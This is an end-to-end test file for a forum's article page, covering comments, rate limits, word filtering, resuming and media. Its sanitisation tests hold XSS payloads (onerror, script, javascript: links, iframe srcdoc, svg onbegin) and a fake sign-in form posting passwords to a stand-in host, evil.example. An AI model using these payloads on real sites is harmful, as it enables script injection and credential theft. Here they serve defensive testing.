/*
 * Runs whole journeys on the article page against one seeded forum: reading, commenting, resuming,
 * liking, media, the action menu and the signed-out prompt. A typical test signs a demo member in
 * over HTTP, picks an article, opens it in a context of its own and then compares what the screen
 * shows with the rows in the database. Some tests first write rows directly or alter the server's
 * reply in the browser to reach states the demo content doesn't offer. The database lives for the
 * whole file, so what one test stores is still there for the next, while browser state ends with
 * each context.
 */
import fs from 'node:fs';
import path from 'node:path';
import { describe, expect, it } from 'vitest';
import type { BrowserContext, Page } from 'playwright-core';
import { phoneContext, screenshot } from '../support/browser.js';
import { forumAndBrowser } from '../support/stage.js';
import { memberSession, signInContext, type SignedInMember } from '../support/member.js';
import { expectAccessible } from '../support/axe.js';

/**
 * Members added in this file get this password too, so that `member` can sign them in like the
 * demo ones.
 */
const PASSWORD = 'quorvin123';
const picture = fs.readFileSync(path.resolve(new URL('../../app/public/static/head.png', import.meta.url).pathname));

const stage = forumAndBrowser({ seedDemo: true });

type Member = SignedInMember;

/** A demo member, signed in with the demo password. */
const member = (phone: string): Promise<Member> => memberSession(stage.forum, phone, PASSWORD);

/**
 * Every call makes a new context, so no storage is carried over between tests. The session has to
 * be planted before the page first navigates, as it is written by an init script. The caller
 * closes the context.
 */
async function signedInPage(who: Member): Promise<{ context: BrowserContext; page: Page }> {
  const context = await phoneContext(stage.browser);
  await signInContext(context, who);
  const page = await context.newPage();
  return { context, page };
}

/** An article someone other than `reader` wrote. */
async function articleNotBy(readerId: number): Promise<{ id: number; title: string; authorId: number }> {
  // Sorting by id makes the choice repeatable: the same reader gets the same article in every
  // test, along with comments earlier tests left on it. The reader's own articles are excluded
  // because an author sees a different page, without the follow button and with another menu.
  const row = await stage.forum.db
    .selectFrom('articles')
    .select(['id', 'title', 'member_id'])
    .where('is_draft', '=', 0)
    .where('is_deleted', '=', 0)
    .where('member_id', '!=', readerId)
    .orderBy('id')
    .executeTakeFirstOrThrow();
  return { id: row.id, title: row.title, authorId: row.member_id };
}

const articleUrl = (id: number) => `${stage.forum.url}/#/pages/home/articleInfo/articleInfo?id=${id}`;
/**
 * Opened pages are stacked and stay in the DOM, so a bare test id could match a covered one. The
 * locator is resolved anew at each use and therefore follows whichever page is on top at that
 * moment.
 */
const top = (page: Page) => page.locator('section[data-top="true"]');

async function openArticle(page: Page, id: number): Promise<void> {
  await page.goto(articleUrl(id));
  await top(page).getByTestId('article-title').waitFor();
  await expectAccessible(page, 'an article');
}

/**
 * Starts listening for the file chooser before the click, or the event could be missed. The final
 * poll only proves that at least one thumbnail exists, so after a second picture it passes at
 * once; a caller that needs an exact count has to poll for it.
 */
async function attachPicture(page: Page, name: string): Promise<void> {
  const [chooser] = await Promise.all([page.waitForEvent('filechooser'), top(page).getByTestId('picture-add').click()]);
  await chooser.setFiles({ name, mimeType: 'image/png', buffer: picture });
  await expect.poll(() => top(page).getByTestId('picture-thumb').count()).toBeGreaterThan(0);
}

describe('the article detail', () => {
  it('shows the article and its comments to a signed-in member', async () => {
    const reader = await member('13800000003');
    const article = await articleNotBy(reader.id);
    const { context, page } = await signedInPage(reader);
    await openArticle(page, article.id);
    await expect.poll(() => top(page).getByTestId('article-title').innerText()).toContain(article.title);
    await expect.poll(() => top(page).getByTestId('article-follow').isVisible()).toBe(true);
    await page.waitForLoadState('networkidle');
    await screenshot(page, 'article-detail');
    await top(page).getByTestId('bar-comments').click();
    await page.waitForTimeout(600);
    await screenshot(page, 'article-comments');
    await context.close();
  });

  it('a comment with two pictures shows in the list and is stored with both', async () => {
    const writer = await member('13800000004');
    const article = await articleNotBy(writer.id);
    const { context, page } = await signedInPage(writer);
    await openArticle(page, article.id);

    await top(page).getByTestId('bar-input').click();
    const composer = top(page).getByTestId('composer');
    await composer.waitFor();
    await composer.getByTestId('composer-text').fill('图文并茂的一条评论');
    await attachPicture(page, 'one.png');
    await attachPicture(page, 'two.png');
    await expect.poll(() => composer.getByTestId('picture-thumb').count()).toBe(2);
    // Thumbnails alone don't show that the uploads are over, so sending waits until the notice is
    // gone. This also passes straight away if the notice has already vanished.
    await page.getByText('上传中...').waitFor({ state: 'hidden' });
    await screenshot(page, 'article-composer');
    await composer.getByTestId('composer-send').click();

    const row = top(page).locator('[data-testid^="comment-"]', { hasText: '图文并茂的一条评论' });
    await row.first().waitFor({ timeout: 10000 });
    await expect.poll(() => row.first().locator('.comment-item__picture').count()).toBe(2);
    await expect.poll(() => composer.isVisible()).toBe(false);

    const stored = await stage.forum.db
      .selectFrom('comments')
      .select(['content', 'picture_ids'])
      .where('data_id', '=', article.id)
      .where('member_id', '=', writer.id)
      .where('content', '=', '图文并茂的一条评论')
      .executeTakeFirstOrThrow();
    // The ids are stored as one comma-separated string. Splitting an empty string gives one empty
    // entry, so the filter is what keeps a comment without pictures from counting as one.
    expect(stored.picture_ids.split(',').filter(Boolean)).toHaveLength(2);
    await context.close();
  });

  it('a member who wrote 30 comments this minute is told to slow down, and the 31st is not stored', async () => {
    const writer = await member('13800000002');
    const article = await articleNotBy(writer.id);
    // Posts straight to the endpoint, since thirty rounds through the composer would be slow and
    // all of them must fall within the same minute as the one sent on screen. Checking each reply
    // for code 0 shows that the 30th is still accepted, which puts the limit exactly at the next
    // one.
    for (let i = 0; i < 30; i++) {
      const reply = await fetch(`${stage.forum.url}/api/Index/SaveComment`, {
        method: 'POST',
        headers: { Authorization: `Bearer ${writer.token}`, 'content-type': 'application/json' },
        body: JSON.stringify({ Type: 1, CommentType: 1, Content: `连发 ${i}`, Img: '', DataId: article.id, DataName: '', CommentId: 0, CommentUserId: 0 }),
      });
      expect(((await reply.json()) as { code: number }).code).toBe(0);
    }
    const { context, page } = await signedInPage(writer);
    await openArticle(page, article.id);
    await top(page).getByTestId('bar-input').click();
    const composer = top(page).getByTestId('composer');
    await composer.waitFor();
    await composer.getByTestId('composer-text').fill('第三十一条');
    await composer.getByTestId('composer-send').click();
    await page.getByText('操作太频繁，请稍后再试').waitFor({ timeout: 5000 });
    await page.waitForTimeout(300);
    await screenshot(page, 'article-comment-too-frequent');
    // Looks for the text of the refused comment, as the thirty accepted ones belong to the same
    // member and are rightly stored.
    const stored = await stage.forum.db.selectFrom('comments').select('id').where('member_id', '=', writer.id).where('content', '=', '第三十一条').execute();
    expect(stored).toHaveLength(0);
    await context.close();
  });

  it('a comment with a forbidden word comes back corrected into the composer, pictures kept', async () => {
    const writer = await member('13800000005');
    const article = await articleNotBy(writer.id);
    const { context, page } = await signedInPage(writer);
    await openArticle(page, article.id);

    await top(page).getByTestId('bar-input').click();
    const composer = top(page).getByTestId('composer');
    await composer.getByTestId('composer-text').fill('这里有人聊赌博');
    await attachPicture(page, 'kept.png');
    await composer.getByTestId('composer-send').click();

    // The two forbidden characters come back as two asterisks. Waiting for that text also means
    // the server has answered before the pictures and the database are checked.
    await expect.poll(() => composer.getByTestId('composer-text').inputValue()).toBe('这里有人聊**');
    expect(await composer.getByTestId('picture-thumb').count()).toBe(1);
    expect(await composer.isVisible()).toBe(true);
    await expect.poll(() => page.getByText('您的内容包含违禁内容，请更换后再提交').count()).toBeGreaterThan(0);
    // Searches for the original word and for the harmless start of the sentence, so a copy stored
    // in its corrected form would be found as well.
    const stored = await stage.forum.db
      .selectFrom('comments')
      .select('id')
      .where('member_id', '=', writer.id)
      .where((eb) => eb.or([eb('content', 'like', '%赌博%'), eb('content', 'like', '%这里有人聊%')]))
      .execute();
    expect(stored).toEqual([]);
    await context.close();
  });

  it('resuming at page 6 loads the first 50 comments in one request', async () => {
    const reader = await member('13800000006');
    const article = await articleNotBy(reader.id);
    // Counts only undeleted top-level comments on this article; replies have another level and
    // would throw off the number of floors.
    const existing = await stage.forum.db
      .selectFrom('comments')
      .select((eb) => eb.fn.countAll<number>().as('n'))
      .where('data_id', '=', article.id)
      .where('data_kind', '=', 1)
      .where('level', '=', 1)
      .where('is_deleted', '=', 0)
      .executeTakeFirstOrThrow();
    const now = Date.now();
    // Tops the article up to 65 comments so that page 6, floors 51 to 60, is full. With 12 already
    // there, 65 - 12 = 53 are added; with 65 or more, none. The stamps lie one second apart to
    // give the new comments a definite order.
    const extra = Array.from({ length: Math.max(0, 65 - Number(existing.n)) }, (_, i) => ({
      member_id: article.authorId,
      data_kind: 1,
      data_id: article.id,
      level: 1,
      content: `楼层评论 ${i + 1}`,
      like_count: 0,
      reply_count: 0,
      is_deleted: 0,
      created_at: new Date(now + i * 1000).toISOString(),
      updated_at: new Date(now + i * 1000).toISOString(),
    }));
    if (extra.length) await stage.forum.db.insertInto('comments').values(extra).execute();
    // Reading page 6 is what the server remembers.
    const read = await fetch(
      `${stage.forum.url}/api/Index/GetComment?page=6&pageSize=10&Type=1&DataId=${article.id}&ViewType=0&UserId=0`,
      { headers: { Authorization: `Bearer ${reader.token}` } },
    );
    expect(((await read.json()) as { code: number }).code).toBe(0);

    const { context, page } = await signedInPage(reader);
    const asked: URLSearchParams[] = [];
    // Attached before the navigation, so that no comment request of this page escapes the list.
    page.on('request', (req) => {
      if (req.url().includes('/api/Index/GetComment')) asked.push(new URL(req.url()).searchParams);
    });
    await page.goto(articleUrl(article.id));
    const dialog = page.getByTestId('resume-dialog');
    await dialog.waitFor();
    // Reading page 6 at ten a page means five full pages came before it: 5 x 10 = 50 floors.
    expect(await dialog.innerText()).toContain('您上次看到50楼了');
    // Nothing may be fetched until the member has answered the dialog; a request made earlier
    // would load comments the choice might not want.
    expect(asked).toHaveLength(0);
    await page.waitForTimeout(400);
    await screenshot(page, 'article-resume');
    await page.getByTestId('resume-continue').click();

    await expect.poll(() => top(page).locator('.comment-item').count(), { timeout: 10000 }).toBeGreaterThanOrEqual(50);
    // Floors 1 to 50 arrive as a single page of 50 instead of five pages of ten, and the next
    // ordinary page of ten is then page 6.
    expect(asked[0]?.get('page')).toBe('1');
    expect(asked[0]?.get('pageSize')).toBe('50');
    // Later requests, if any, carry on with page 6 in pages of ten.
    for (const q of asked.slice(1)) expect([q.get('page'), q.get('pageSize')]).toEqual(['6', '10']);
    await context.close();
  });

  it('resuming past what one server page holds loads the comments page by page and lands on the last read', async () => {
    const reader = await member('13800000005');
    // Takes the highest id where `articleNotBy` takes the lowest. With more than one article this
    // keeps the test, which marks all comments of its article as deleted, away from the article
    // the other tests comment on.
    const row = await stage.forum.db
      .selectFrom('articles')
      .select(['id', 'member_id'])
      .where('is_draft', '=', 0)
      .where('is_deleted', '=', 0)
      .where('member_id', '!=', reader.id)
      .orderBy('id', 'desc')
      .executeTakeFirstOrThrow();
    // 420 comments, all newer than the demo's, so floor n is "长评论 n" after the demo ones.
    await stage.forum.db.updateTable('comments').set({ is_deleted: 1 }).where('data_kind', '=', 1).where('data_id', '=', row.id).execute();
    // The earlier comments are now marked as deleted, so the floors count from the new rows alone
    // and the number in each text is its floor.
    const now = Date.now();
    const stamp = (i: number) => new Date(now + i * 1000).toISOString();
    await stage.forum.db
      .insertInto('comments')
      .values(Array.from({ length: 420 }, (_, i) => ({ member_id: row.member_id, data_kind: 1, data_id: row.id, level: 1, content: `长评论 ${i + 1}`, created_at: stamp(i), updated_at: stamp(i) })))
      .execute();
    // Leaves the reading position at page 36: 35 full pages of ten lie before it, hence the 350
    // floors the dialog names below.
    const read = await fetch(`${stage.forum.url}/api/Index/GetComment?page=36&pageSize=10&Type=1&DataId=${row.id}&ViewType=0&UserId=0`, {
      headers: { Authorization: `Bearer ${reader.token}` },
    });
    expect(((await read.json()) as { code: number }).code).toBe(0);

    const { context, page } = await signedInPage(reader);
    const asked: string[][] = [];
    page.on('request', (req) => {
      if (req.url().includes('/api/Index/GetComment')) {
        const q = new URL(req.url()).searchParams;
        asked.push([q.get('page') ?? '', q.get('pageSize') ?? '']);
      }
    });
    await page.goto(articleUrl(row.id));
    await page.getByTestId('resume-dialog').waitFor();
    expect(await page.getByTestId('resume-dialog').innerText()).toContain('您上次看到350楼了');
    await page.getByTestId('resume-continue').click();

    await expect.poll(() => top(page).locator('.comment-item').count(), { timeout: 10000 }).toBeGreaterThanOrEqual(350);
    // 350 floors don't fit into one page of 300, so two requests are needed: the first brings
    // floors 1 to 300, the second starts at 301. The order matters as well as the sizes.
    expect(asked.slice(0, 2)).toEqual([
      ['1', '300'],
      ['2', '300'],
    ]);
    // The page then scrolls to the last comment loaded: floor 350 is on screen.
    const last = top(page).getByText('长评论 350', { exact: true });
    await expect
      .poll(async () => {
        // The box is null while the comment isn't rendered, which counts as not there yet. 844 is
        // the viewport height set by `phoneContext`; it is enough that the comment's upper edge
        // lies within it.
        const box = await last.boundingBox();
        return !!box && box.y >= 0 && box.y < 844;
      }, { timeout: 5000 })
      .toBe(true);
    // Landing at the end may already ask for what follows: only pages of 10 after floor 350.
    expect(asked.slice(2).every(([p, size]) => size === '10' && Number(p) >= 36)).toBe(true);
    await screenshot(page, 'article-resume-long');
    await context.close();
  });

  it("two article pages in the stack don't hear each other's composer", async () => {
    const writer = await member('13800000007');
    const rows = await stage.forum.db
      .selectFrom('articles')
      .select(['id'])
      .where('is_draft', '=', 0)
      .where('is_deleted', '=', 0)
      .where('member_id', '!=', writer.id)
      .orderBy('id')
      .limit(2)
      .execute();
    const [first, second] = rows.map((r) => r.id) as [number, number];
    const { context, page } = await signedInPage(writer);
    await openArticle(page, first);
    // Changing the hash inside the running app puts the second article over the first instead of
    // starting afresh. The count of two sections below confirms that both pages are mounted, which
    // the rest of the test depends on.
    await page.evaluate((id) => {
      location.hash = `/pages/home/articleInfo/articleInfo?id=${id}`;
    }, second);
    await expect.poll(() => page.locator('section[data-route="/pages/home/articleInfo/articleInfo"]').count()).toBe(2);
    await top(page).getByTestId('article-title').waitFor();

    // On the upper page: a draft left in its composer, then a comment sent.
    await top(page).getByTestId('bar-input').click();
    await top(page).getByTestId('composer-text').fill('只给第二篇');
    await top(page).getByTestId('composer-send').click();
    await top(page).locator('.comment-item', { hasText: '只给第二篇' }).first().waitFor({ timeout: 10000 });
    // Leaves unsent text behind on purpose. The mousedown on the shade closes the composer, and
    // the bar then shows the draft; that is the state which must not appear on the page
    // underneath.
    await top(page).getByTestId('bar-input').click();
    await top(page).getByTestId('composer-text').fill('草稿留在第二篇');
    await top(page).getByTestId('composer-shade').dispatchEvent('mousedown');
    await expect.poll(() => top(page).getByTestId('bar-input').innerText()).toBe('草稿留在第二篇');

    await page.goBack();
    await expect.poll(() => page.locator('section[data-route="/pages/home/articleInfo/articleInfo"]').count()).toBe(1);
    const lower = top(page);
    // The lower page must still show its placeholder, an empty composer and no trace of the
    // comment: neither the draft nor the sent text may have crossed over.
    expect((await lower.getByTestId('bar-input').innerText()).trim()).toBe('说点什么吧··');
    expect(await lower.getByTestId('composer-text').inputValue()).toBe('');
    expect(await lower.locator('.comment-item', { hasText: '只给第二篇' }).count()).toBe(0);

    const stored = await stage.forum.db
      .selectFrom('comments')
      .select(['data_id'])
      .where('member_id', '=', writer.id)
      .where('content', '=', '只给第二篇')
      .execute();
    // Compares the whole result, so it fails both when the comment went to the wrong article and
    // when each of the two pages sent one.
    expect(stored).toEqual([{ data_id: second }]);
    await context.close();
  });

  it('hostile HTML in an article body renders without running anything', async () => {
    const reader = await member('13800000008');
    const author = await articleNotBy(reader.id);
    // Each way of running script writes its own number to `__pwned`: 1 for the image error, 2 for
    // the script tag, 3 for the link, 4 for the frame and 5 for the animation. If the check fails,
    // the value tells which one ran last.
    const hostile =
      '<p>安全的正文</p><img src="x" onerror="window.__pwned=1"><script>window.__pwned=2</script>' +
      '<a href="javascript:window.__pwned=3">点我</a><iframe srcdoc="<script>parent.__pwned=4</script>"></iframe>' +
      '<svg><animate onbegin="window.__pwned=5" attributeName="x"></animate></svg>';
    const stamp = new Date().toISOString();
    // Written directly to the table, so the body is stored exactly as given and doesn't pass
    // through the route that saves articles.
    const inserted = await stage.forum.db
      .insertInto('articles')
      .values({
        member_id: author.authorId,
        title: '不怀好意的文章',
        content: hostile,
        content_text: '安全的正文',
        word_count: 5,
        voice_time: 0,
        is_draft: 0,
        is_featured: 0,
        verify_status: 0,
        like_count: 0,
        comment_count: 0,
        favourite_count: 0,
        share_count: 0,
        view_count: 0,
        is_deleted: 0,
        created_at: stamp,
        updated_at: stamp,
        published_at: stamp,
      })
      .returning('id')
      .executeTakeFirstOrThrow();

    const { context } = await signedInPage(reader);
    // Once as the server answers it, once as it would arrive if the server let it through.
    for (const raw of [false, true]) {
      const page = await context.newPage();
      if (raw) {
        // Has to be in place before the article is opened. The real reply is fetched and only its
        // body text replaced, so the client alone decides what becomes of the markup in this
        // round.
        await page.route('**/api/Index/GetArticeInfo*', async (route) => {
          const reply = await route.fetch();
          const body = (await reply.json()) as { data: { Content: string } };
          body.data.Content = hostile;
          await route.fulfill({ response: reply, json: body });
        });
      }
      await openArticle(page, inserted.id);
      const body = top(page).getByTestId('article-body');
      await expect.poll(() => body.innerText()).toContain('安全的正文');
      await page.waitForTimeout(300);
      const link = body.getByText('点我');
      // The link's text may have been dropped along with the link, so it is clicked only if it is
      // there. The pause afterwards gives a handler time to run; checking at once could pass too
      // early.
      if (await link.count()) await link.click();
      await page.waitForTimeout(300);
      expect(await page.evaluate(() => (window as unknown as { __pwned?: number }).__pwned)).toBeUndefined();
      expect(await body.locator('script, iframe, [onerror], [onbegin]').count()).toBe(0);
      expect(await body.locator('a[href^="javascript"]').count()).toBe(0);
    }
    await context.close();
  });

  it('a fake sign-in form written as a comment, a reply and an article body shows as text, and nothing loads from its host', async () => {
    await stage.forum.addMember({ phone: '13900000017', password: PASSWORD, name: '钓鱼者' });
    const phisher = await member('13900000017');
    const reader = await member('13800000008');
    // An article of its own, so its few comments all fit on the first page.
    const stamp = new Date().toISOString();
    const article = await stage.forum.db
      .insertInto('articles')
      .values({ member_id: (await articleNotBy(phisher.id)).authorId, title: '有人来钓鱼', content: '<p>正文</p>', content_text: '正文', created_at: stamp, updated_at: stamp, published_at: stamp })
      .returning('id')
      .executeTakeFirstOrThrow();
    const phishing =
      '<div style="position:fixed;inset:0;z-index:9999;background:#fff"><form action="https://evil.example/steal">账号异常，请重新登录' +
      '<input name="password" type="password"><button>登录</button></form><img src="https://evil.example/pixel.png"></div>';
    // Saves a comment as the phisher and returns its id. The given fields are spread last and so
    // override the defaults, which is how the second call turns into a reply: comment type 2,
    // pointing at the id from the first.
    const save = async (fields: Record<string, unknown>): Promise<number> => {
      const reply = await fetch(`${stage.forum.url}/api/Index/SaveComment`, {
        method: 'POST',
        headers: { 'content-type': 'application/json', authorization: `Bearer ${phisher.token}` },
        body: JSON.stringify({ Id: 0, Type: 1, CommentType: 1, Img: '', DataId: article.id, DataName: '', CommentId: 0, CommentUserId: 0, ...fields }),
      });
      const body = (await reply.json()) as { code: number; data: { Id: number } };
      expect(body.code).toBe(0);
      return body.data.Id;
    };
    const comment = await save({ Content: `${phishing}\n第二行` });
    await save({ Content: phishing, CommentType: 2, CommentId: comment });

    const { context, page } = await signedInPage(reader);
    const evil: string[] = [];
    // Listens before the page opens and for its whole life. A request is reported when it is
    // issued, so even one that could never reach the host would be noted.
    page.on('request', (req) => {
      if (req.url().includes('evil.example')) evil.push(req.url());
    });
    // The body as it would arrive if a stored one had slipped past the server's cleaning.
    await page.route('**/api/Index/GetArticeInfo*', async (route) => {
      const reply = await route.fetch();
      const body = (await reply.json()) as { data: { Content: string } };
      body.data.Content = `<p>正文之前</p>${phishing}<video src="https://evil.example/v.mp4" autoplay></video><p>正文之后</p>`;
      await route.fulfill({ response: reply, json: body });
    });
    await openArticle(page, article.id);
    const articleBody = top(page).getByTestId('article-body');
    await expect.poll(() => articleBody.innerText()).toContain('正文之后');
    expect(await articleBody.innerText()).toContain('账号异常，请重新登录');
    // The words of the form remain readable while its elements are gone, and with them the fixed
    // positioning that would have let it cover the page.
    expect(await articleBody.locator('form, input, button, img, video, [style*="position"]').count()).toBe(0);

    await top(page).getByTestId('bar-comments').click();
    const item = top(page).getByTestId(`comment-${comment}`);
    await item.waitFor();
    await item.scrollIntoViewIfNeeded();
    const text = item.getByTestId('comment-text');
    // An exact match: every tag shows as typed characters, and the line break before the last line
    // survives.
    expect(await text.innerText()).toBe(`${phishing}\n第二行`);
    // Narrowed so that the row's own parts don't count: buttons carrying a test id, and images
    // outside the comment text.
    expect(await item.locator('form, input, button:not([data-testid]), .comment-item__text img, [style*="position"]').count()).toBe(0);
    await expect.poll(() => item.innerText()).toContain('<form action="https://evil.example/steal">');
    await screenshot(page, 'comment-as-text');

    // The thread shows the comment and its reply as text too.
    await text.click();
    await top(page).getByTestId('top-text').waitFor();
    expect(await top(page).getByTestId('top-text').innerText()).toBe(`${phishing}\n第二行`);
    await expect.poll(() => top(page).getByTestId('reply-text').first().innerText()).toContain(phishing);
    expect(await top(page).locator('[data-testid="thread-top"] form, [data-testid="thread-reply"] form, [data-testid="thread-reply"] input').count()).toBe(0);
    await screenshot(page, 'thread-as-text');
    // Checked last, once the article, the comment list and the thread have all been shown, so it
    // covers all three.
    expect(evil).toEqual([]);
    await context.close();
  });

  it('signed in, a like on the detail shows on the home feed without a reload', async () => {
    const reader = await member('13800000002');
    const { context, page } = await signedInPage(reader);
    let loads = 0;
    // The question mark ends the match at this endpoint's name, so only loads of the feed list are
    // counted.
    page.on('request', (req) => {
      if (req.url().includes('/api/Index/GetArticle?')) loads += 1;
    });
    await page.goto(stage.forum.url);
    const cell = page.locator('section[data-top="true"] [data-testid="article-cell"]').first();
    await cell.waitFor();
    const id = Number(await cell.getAttribute('data-id'));
    const countOnFeed = () => page.locator(`[data-testid="article-cell"][data-id="${id}"] [data-testid="article-like-count"]`).first().innerText();
    const before = Number(await countOnFeed());
    await cell.click();
    await top(page).getByTestId('article-title').waitFor();
    // The demo content may already hold this member's like, in which case the tap takes it back.
    // From a count of 7 the expected value is 8 if it wasn't liked and 6 if it was.
    const wasLiked = await top(page).getByTestId('bar-like').evaluate((el) => el.classList.contains('is-liked'));
    await top(page).getByTestId('bar-like').click();
    const after = before + (wasLiked ? -1 : 1);
    await expect.poll(() => top(page).getByTestId('bar-like-count').innerText()).toBe(String(after));
    // Noted just before going back. If the number is unchanged once the feed shows the new count,
    // the feed learned of the like without asking the server again.
    const feedLoads = loads;

    await top(page).getByTestId('nav-back').click();
    await expect.poll(() => page.locator('section[data-route="/pages/home/articleInfo/articleInfo"]').count()).toBe(0);
    await expect.poll(countOnFeed).toBe(String(after));
    expect(loads).toBe(feedLoads);
    await context.close();
  });

  it('plays what the article carries: video with its poster, voice note, web links and mentions', async () => {
    await stage.forum.addMember({ phone: '13900000009', password: PASSWORD, name: '新读者' });
    const reader = await member('13900000009');
    const article = await articleNotBy(reader.id);
    const { context, page } = await signedInPage(reader);
    await page.route('**/api/Index/GetArticeInfo*', async (route) => {
      const reply = await route.fetch();
      const body = (await reply.json()) as { data: Record<string, unknown> };
      // Lays media over the real reply, leaving its other fields alone. `Vedio` packs two
      // addresses into one string, the clip and then its poster, separated by a comma. The second
      // link isn't a web address and is there to be ignored.
      Object.assign(body.data, {
        Vedio: '/files/demo/clip.mp4,/static/noa.png',
        Voice: '/files/demo/note.mp3',
        VoiceTime: 12,
        LinkList: ['https://example.com/read', 'javascript:alert(1)'],
        AtUserList: [{ Id: 2, Name: '陈默' }],
      });
      await route.fulfill({ response: reply, json: body });
    });
    await openArticle(page, article.id);
    // Replaces `window.open` with a recorder, so no new tab opens and each address is kept. It
    // changes the current document only and therefore has to come after the article is loaded.
    await page.evaluate(() => {
      window.open = (url?: string | URL) => {
        (window as unknown as { opened: string[] }).opened = [...((window as unknown as { opened?: string[] }).opened ?? []), String(url)];
        return null;
      };
    });
    const view = top(page);
    expect(await view.getByTestId('article-video').getAttribute('poster')).toMatch(/\/static\/noa\.png$/);
    expect((await view.getByTestId('article-voice').innerText()).trim()).toBe('12s');
    await view.getByTestId('article-video').scrollIntoViewIfNeeded();
    await screenshot(page, 'article-media');

    const links = view.getByTestId('article-link');
    await links.nth(0).click();
    await links.nth(1).click();
    // Both links were clicked, yet only the web address may have reached `window.open`.
    expect(await page.evaluate(() => (window as unknown as { opened?: string[] }).opened)).toEqual(['https://example.com/read']);

    await view.getByTestId('article-mention').click();
    await expect.poll(() => page.url()).toContain('/pages/home/personal/personal?id=2');
    await context.close();
  });

  it('the action menu: the author may edit or delete, another member blacklists, which leaves and drops it from the feed', async () => {
    const author = await member('13800000001');
    const own = await stage.forum.db.selectFrom('articles').select('id').where('member_id', '=', author.id).where('is_draft', '=', 0).executeTakeFirstOrThrow();
    const { context, page } = await signedInPage(author);
    await openArticle(page, own.id);
    await top(page).getByTestId('nav-button-0').click();
    // A function rather than a value, so each poll reads the menu again and it can serve for both
    // menus in this test.
    const labels = () => page.getByTestId('action-menu').locator('button').allInnerTexts();
    await expect.poll(labels).toEqual(['编辑', '删除']);
    expect(await top(page).getByTestId('article-follow').count()).toBe(0);
    await page.getByTestId('menu-cancel').click();

    await page.goto(stage.forum.url);
    const cells = page.locator('section[data-top="true"] [data-testid="article-cell"]');
    await cells.first().waitFor();
    // The target has to be a cell this feed is showing, or its disappearance later would prove
    // nothing. The page supplies the ids and the database tells which were written by someone
    // else; at least one must be.
    const ids = await cells.evaluateAll((els) => els.map((el) => Number(el.getAttribute('data-id'))));
    const others = await stage.forum.db.selectFrom('articles').select('id').where('id', 'in', ids).where('member_id', '!=', author.id).execute();
    const target = others[0]!.id;
    await page.locator(`section[data-top="true"] [data-testid="article-cell"][data-id="${target}"]`).first().click();
    await top(page).getByTestId('article-title').waitFor();
    await top(page).getByTestId('nav-button-0').click();
    await expect.poll(labels).toEqual(['拉黑', '举报']);
    await page.getByTestId('menu-black').click();
    await page.getByText('确定要拉黑吗？').waitFor();
    await page.locator('[data-test="del-confirm"]:visible').click();
    await page.getByText('拉黑成功').waitFor();
    // Two separate effects are awaited: the article page closes, and the cell is gone from the
    // feed underneath.
    await expect.poll(() => page.locator('section[data-route="/pages/home/articleInfo/articleInfo"]').count()).toBe(0);
    await expect.poll(() => page.locator(`[data-testid="article-cell"][data-id="${target}"]`).count()).toBe(0);
    const stored = await stage.forum.db.selectFrom('blacklist').select(['kind', 'item_id']).where('member_id', '=', author.id).execute();
    expect(stored).toContainEqual({ kind: 1, item_id: target });
    await context.close();
  });

  it('signed out: the body loads, the login prompt shows, and its cancel leaves the page', async () => {
    const reader = await member('13800000003');
    const article = await articleNotBy(reader.id);
    // Built without `signInContext`, so this browser has no session; the member above only serves
    // to choose an article.
    const context = await phoneContext(stage.browser);
    const page = await context.newPage();
    // Starts on the feed and moves on by hash, so that there is a page under the article for the
    // cancel to return to.
    await page.goto(stage.forum.url);
    await page.locator('[data-testid="article-cell"]').first().waitFor();
    await page.evaluate((id) => {
      location.hash = `/pages/home/articleInfo/articleInfo?id=${id}`;
    }, article.id);
    await page.getByText('您还未登录，请前往登录').waitFor();
    // The title is read while the prompt is still open, which shows that the article loads without
    // waiting for a sign-in.
    await expect.poll(() => top(page).getByTestId('article-title').innerText()).toContain(article.title);
    await page.locator('[data-test="hint-cancel"]:visible').click();
    await expect.poll(() => page.locator('section[data-route="/pages/home/articleInfo/articleInfo"]').count()).toBe(0);
    await context.close();
  });
});
